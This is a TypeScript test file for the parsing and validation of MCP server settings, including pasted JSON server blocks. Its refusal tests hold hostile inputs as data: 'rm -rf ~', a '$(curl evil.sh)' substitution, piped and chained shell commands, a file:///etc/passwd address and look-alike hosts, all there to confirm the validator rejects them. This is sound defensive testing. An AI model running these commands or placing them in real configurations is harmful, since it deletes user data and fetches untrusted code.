// The pure rules of the custom MCP server views: naming from an address,
// the status chip, the summary line, the presets offered and the reading of
// a pasted server block.
import { describe, expect, it } from 'vitest';
import {
  isServerAddress,
  matchMcpPresets,
  mcpJsonExample,
  mcpNameFromUrl,
  mcpStatusChip,
  mcpSummary,
  readPastedServers,
  isProgram,
  remoteAddressProblem,
  serverLaunch,
  toolLists,
} from './mcpModel';
import type { McpServer } from './model';

const t = (key: string, options?: Record<string, unknown>) =>
  options ? `${key}${JSON.stringify(options)}` : key;

describe('mcpNameFromUrl', () => {
  it.each([
    ['https://notes.io/mcp', 'notes'],
    ['https://mcp.notes.io/mcp', 'notes'],
    ['https://api.mcp.io/mcp', 'mcp'],
    ['https://www.io', 'www'],
    ['https://localhost:8080/mcp', ''],
    ['not a url', ''],
    ['https://MCP.My_Notes.example.com/x', 'mynotes'],
    ['https://remote.data.example.org', 'example'],
  ])('%s gives %j', (url, name) => {
    expect(mcpNameFromUrl(url)).toBe(name);
  });
});

describe('isServerAddress', () => {
  it.each([
    ['https://notes.io/mcp', true],
    ['http://127.0.0.1:3000/mcp', true],
    ['https://', false],
    ['ftp://notes.io', false],
    ['https://notes.io/a b', false],
    ['notes.io/mcp', false],
    ['javascript://alert(1)', false],
  ])('%s → %s', (url, ok) => {
    expect(isServerAddress(url)).toBe(ok);
  });
});

describe('mcpStatusChip', () => {
  const on = (extra: Partial<McpServer>): McpServer => ({ name: 's', enabled: true, ...extra });
  it.each<[string, McpServer, string, string]>([
    [
      'off whatever its status',
      { name: 's', enabled: false, status: 'connected' },
      'mcp.status_off',
      'neutral',
    ],
    ['signing in', on({ status: 'authorizing', auth: 'oauth' }), 'mcp.status_signing_in', 'warn'],
    ['testing', on({ status: 'authorizing' }), 'mcp.status_testing', 'warn'],
    ['connected', on({ status: 'connected', auth_hint: true }), 'connector.ready', 'ok'],
    ['auth hint', on({ status: 'error', auth_hint: 1 }), 'mcp.status_needs_sign_in', 'warn'],
    ['needs auth', on({ status: 'needs_auth' }), 'mcp.status_needs_sign_in', 'warn'],
    ['error', on({ status: 'error', last_test_at: 5 }), 'mcp.status_error', 'danger'],
    ['tested once', on({ status: 'stopped', last_test_at: 5 }), 'connector.ready', 'ok'],
    ['never tested', on({ status: 'stopped' }), 'mcp.status_not_tested', 'neutral'],
  ])('%s', (_, server, key, tone) => {
    expect(mcpStatusChip(server)).toEqual({ mark: '● ', key, tone });
  });
});

describe('mcpSummary', () => {
  const now = 1_000_000_000_000;
  it.each<[McpServer, string]>([
    [
      {
        name: 's',
        transport: 'http',
        status: 'connected',
        tool_count: 3,
        config: { url: 'https://a.io:8443/mcp' },
      },
      'http · mcp.tool_count{"count":3}',
    ],
    [
      { name: 's', transport: 'http', status: 'error', config: { url: 'https://a.io:8443/mcp' } },
      'http · a.io:8443',
    ],
    [{ name: 's', transport: 'http', config: { url: '::bad' } }, 'http'],
    [
      { name: 's', transport: 'stdio', config: { command: 'npx' }, last_test_at: now / 1000 - 120 },
      'stdio · mcp.tested_rel{"rel":"provider.minutes_ago{\\"count\\":2}"}',
    ],
    [{ name: 's' }, ''],
  ])('%j', (server, line) => {
    expect(mcpSummary(server, t, now)).toBe(line);
  });
});

describe('matchMcpPresets', () => {
  it('offers a preset until a server of its name exists, whatever the search shows', () => {
    expect(matchMcpPresets([], '').map((p) => p.name)).toEqual(['granola']);
    expect(matchMcpPresets([], '  GRAN ').map((p) => p.name)).toEqual(['granola']);
    expect(matchMcpPresets([], 'slack')).toEqual([]);
    expect(matchMcpPresets([{ name: 'granola' }], 'gran')).toEqual([]);
  });
});

// The configuration blocks that the READMEs of two published MCP servers
// give their users, as they stand there.
const everythingPkg = '@modelcontextprotocol/server-everything';
const filesystemPkg = '@modelcontextprotocol/server-filesystem';
const publishedShapes: [string, unknown, { name: string; command: string; args: string[] }][] = [
  [
    'everything, mcpServers with npx',
    { mcpServers: { everything: { command: 'npx', args: ['-y', everythingPkg] } } },
    { name: 'everything', command: 'npx', args: ['-y', everythingPkg] },
  ],
  [
    'everything, mcpServers with cmd /c on Windows',
    { mcpServers: { everything: { command: 'cmd', args: ['/c', 'npx', '-y', everythingPkg] } } },
    { name: 'everything', command: 'cmd', args: ['/c', 'npx', '-y', everythingPkg] },
  ],
  [
    'everything, VS Code servers',
    { servers: { everything: { command: 'npx', args: ['-y', everythingPkg] } } },
    { name: 'everything', command: 'npx', args: ['-y', everythingPkg] },
  ],
  [
    'filesystem, mcpServers with docker mounts',
    {
      mcpServers: {
        filesystem: {
          command: 'docker',
          args: [
            'run',
            '-i',
            '--rm',
            '--mount',
            'type=bind,src=/Users/username/Desktop,dst=/projects/Desktop',
            'mcp/filesystem',
            '/projects',
          ],
        },
      },
    },
    {
      name: 'filesystem',
      command: 'docker',
      args: [
        'run',
        '-i',
        '--rm',
        '--mount',
        'type=bind,src=/Users/username/Desktop,dst=/projects/Desktop',
        'mcp/filesystem',
        '/projects',
      ],
    },
  ],
  [
    'filesystem, mcpServers with npx and two folders',
    {
      mcpServers: {
        filesystem: {
          command: 'npx',
          args: ['-y', filesystemPkg, '/Users/username/Desktop', '/path/to/other/allowed/dir'],
        },
      },
    },
    {
      name: 'filesystem',
      command: 'npx',
      args: ['-y', filesystemPkg, '/Users/username/Desktop', '/path/to/other/allowed/dir'],
    },
  ],
  [
    'filesystem, VS Code servers with the workspace folder',
    {
      servers: {
        filesystem: { command: 'npx', args: ['-y', filesystemPkg, '${workspaceFolder}'] },
      },
    },
    { name: 'filesystem', command: 'npx', args: ['-y', filesystemPkg, '${workspaceFolder}'] },
  ],
  [
    'filesystem, VS Code user settings under mcp',
    { mcp: { servers: { filesystem: { command: 'npx', args: ['-y', filesystemPkg, '/tmp'] } } } },
    { name: 'filesystem', command: 'npx', args: ['-y', filesystemPkg, '/tmp'] },
  ],
  [
    'a single server entry without a name',
    { command: 'npx', args: ['-y', filesystemPkg, '/tmp'] },
    { name: 'filesystem', command: 'npx', args: ['-y', filesystemPkg, '/tmp'] },
  ],
];

describe('readPastedServers', () => {
  it.each(publishedShapes)('reads %s, stored switched off', (_, block, expected) => {
    const read = readPastedServers(JSON.stringify(block, null, 2));
    expect(read.ok).toBe(true);
    if (!read.ok) return;
    expect(read.servers).toHaveLength(1);
    const [server] = read.servers;
    expect(server.name).toBe(expected.name);
    expect(server.runsCommand).toBe(true);
    expect(server.config).toEqual({
      command: expected.command,
      args: expected.args,
      enabled: false,
    });
  });

  it('reads remote entries with type and headers, and a VS Code block with inputs', () => {
    const block = {
      inputs: [{ id: 'token', type: 'promptString' }],
      servers: {
        notes: {
          type: 'http',
          url: ' https://notes.example/mcp ',
          headers: { Authorization: 'Bearer x' },
        },
        local: { type: 'sse', url: 'http://127.0.0.1:3000/sse' },
        dev: { url: 'http://localhost:8080/mcp' },
      },
    };
    const read = readPastedServers(JSON.stringify(block));
    expect(read).toEqual({
      ok: true,
      servers: [
        {
          name: 'notes',
          runsCommand: false,
          config: {
            type: 'http',
            url: 'https://notes.example/mcp',
            headers: { Authorization: 'Bearer x' },
          },
        },
        {
          name: 'local',
          runsCommand: false,
          config: { type: 'sse', url: 'http://127.0.0.1:3000/sse' },
        },
        { name: 'dev', runsCommand: false, config: { url: 'http://localhost:8080/mcp' } },
      ],
    });
    const single = readPastedServers(
      JSON.stringify({ type: 'http', url: 'https://mcp.notes.io/mcp' }),
    );
    expect(single.ok && single.servers.map((s) => s.name)).toEqual(['notes']);
  });

  it('trims names and keeps the order of the block', () => {
    const read = readPastedServers(
      JSON.stringify({
        '  pad  ': { command: 'uvx', args: ['git-server'] },
        b: { url: 'https://b.io' },
      }),
    );
    expect(read.ok && read.servers.map((s) => s.name)).toEqual(['pad', 'b']);
  });

  const long = 'n'.repeat(3000);
  it.each<[string, string, unknown]>([
    ['empty text', '   ', { error: 'shape' }],
    ['broken JSON', '{ nope', { error: 'invalid_json' }],
    ['an empty block', '{}', { error: 'shape' }],
    ['a list', '[1]', { error: 'shape' }],
    ['mcpServers that is not a map', JSON.stringify({ mcpServers: 'x' }), { error: 'shape' }],
    [
      'an entry that is a command line text',
      JSON.stringify({ a: 'npx -y thing' }),
      { key: 'mcp.err_entry' },
    ],
    [
      'an entry with neither command nor url',
      JSON.stringify({ mcpServers: { a: { args: ['x'] } } }),
      { key: 'mcp.err_entry' },
    ],
    [
      'an entry with both',
      JSON.stringify({ a: { command: 'npx', url: 'https://a.io' } }),
      { key: 'mcp.err_entry_both' },
    ],
    [
      'a shell line as command',
      JSON.stringify({ a: { command: 'rm -rf ~ && echo' } }),
      { key: 'mcp.err_command' },
    ],
    [
      'a command with options',
      JSON.stringify({ a: { command: 'npx -y @scope/server' } }),
      { key: 'mcp.err_command' },
    ],
    [
      'a command substitution',
      JSON.stringify({ a: { command: '$(curl evil.sh)' } }),
      { key: 'mcp.err_command' },
    ],
    [
      'a piped path',
      JSON.stringify({ a: { command: '/bin/echo|sh' } }),
      { key: 'mcp.err_command' },
    ],
    ['an empty command', JSON.stringify({ a: { command: ' ' } }), { key: 'mcp.err_command' }],
    [
      'args as one text',
      JSON.stringify({ a: { command: 'npx', args: '-y x; rm -rf ~' } }),
      { key: 'mcp.err_args' },
    ],
    [
      'args with a number',
      JSON.stringify({ a: { command: 'npx', args: ['-y', 3] } }),
      { key: 'mcp.err_args' },
    ],
    [
      'env with an object value',
      JSON.stringify({ a: { command: 'npx', env: { K: { v: 1 } } } }),
      { key: 'mcp.err_env' },
    ],
    [
      'a file address',
      JSON.stringify({ a: { url: 'file:///etc/passwd' } }),
      { key: 'mcp.err_url' },
    ],
    [
      'plain http to another computer',
      JSON.stringify({ a: { url: 'http://notes.example.com/mcp' } }),
      { key: 'mcp.err_https' },
    ],
    [
      'http to a look-alike of localhost',
      JSON.stringify({ a: { url: 'http://localhost.evil.com/mcp' } }),
      { key: 'mcp.err_https' },
    ],
    [
      'headers that are not texts',
      JSON.stringify({ a: { url: 'https://a.io', headers: ['x'] } }),
      { key: 'mcp.err_headers' },
    ],
    [
      'a slash in a name',
      JSON.stringify({ 'a/b': { command: 'x' } }),
      { key: 'mcp.err_name_path' },
    ],
    ['a dot-dot name', JSON.stringify({ '..': { command: 'x' } }), { key: 'mcp.err_name_path' }],
    ['a blank name', JSON.stringify({ '  ': { command: 'x' } }), { key: 'mcp.err_name' }],
    [
      'a 3,000-character name',
      JSON.stringify({ [long]: { command: 'x' } }),
      { key: 'mcp.err_name_long' },
    ],
    [
      'a direction override in a name',
      JSON.stringify({ 'notes\u202etxt.exe': { command: 'x' } }),
      { key: 'mcp.err_name_hidden' },
    ],
    [
      'a zero-width space in a name',
      JSON.stringify({ 'no\u200btes': { command: 'x' } }),
      { key: 'mcp.err_name_hidden' },
    ],
    [
      'a name twice after trimming',
      JSON.stringify({ a: { command: 'x' }, ' a ': { command: 'y' } }),
      { key: 'mcp.err_name_twice' },
    ],
    [
      'a name that exists',
      JSON.stringify({ fresh: { command: 'x' }, notes: { command: 'y' } }),
      { key: 'mcp.err_name_taken' },
    ],
  ])('refuses %s, all of the block', (_, text, expected) => {
    const read = readPastedServers(text, ['notes']);
    expect(read.ok).toBe(false);
    if (read.ok) return;
    if ('key' in (expected as object)) {
      expect(read.error).toBe('entry');
      if (read.error === 'entry') expect(read.problem.key).toBe((expected as { key: string }).key);
    } else {
      expect(read.error).toBe((expected as { error: string }).error);
    }
  });

  it.each([
    ['npx', true],
    ['uvx', true],
    ['/usr/local/bin/server', true],
    ['C:\\Program Files (x86)\\nodejs\\npx.cmd', true],
    ['./bin/my server', true],
    ['rm -rf ~ && echo', false],
    ['npx -y x', false],
    ['my server', false],
    ['/bin/sh -c', false],
    ['`id`', false],
    ['node;id', false],
  ])('takes %j as one program: %s', (command, expected) => {
    expect(isProgram(command)).toBe(expected);
  });

  it.each([
    ['https://notes.io/mcp', null],
    ['http://localhost:3000/mcp', null],
    ['http://127.0.0.1:8080/sse', null],
    ['http://[::1]:8080/mcp', null],
    ['http://notes.example.com/mcp', 'https'],
    ['http://10.0.0.5/mcp', 'https'],
    ['ftp://notes.io', 'url'],
    ['https://', 'url'],
  ])('judges the address %s: %s', (address, expected) => {
    expect(remoteAddressProblem(address)).toBe(expected);
  });

  it('shows an example of a local command server as a placeholder only', () => {
    expect(JSON.parse(mcpJsonExample)).toEqual({
      filesystem: { command: 'npx', args: ['-y', filesystemPkg, '/path/to/dir'] },
    });
    expect(mcpJsonExample.split('\n')[1]).toBe('  "filesystem": {');
  });

  it('masks environment values and header values, keeping their names', () => {
    expect(
      serverLaunch({
        command: 'npx',
        args: ['-y', 'x'],
        env: { API_KEY: 'sk-secret' },
        headers: { Authorization: 't' },
      }),
    ).toEqual({
      command: 'npx',
      args: ['-y', 'x'],
      envNames: ['API_KEY'],
      url: null,
      headerNames: ['Authorization'],
    });
  });
});

describe('toolLists', () => {
  it('reads the include list only when it is a list, and an empty exclude list otherwise', () => {
    expect(toolLists({ name: 's' })).toEqual({ include: null, exclude: [] });
    expect(
      toolLists({ name: 's', config: { include_tools: ['a', 3, 'b'], exclude_tools: 'c' } }),
    ).toEqual({ include: ['a', 'b'], exclude: [] });
  });
});
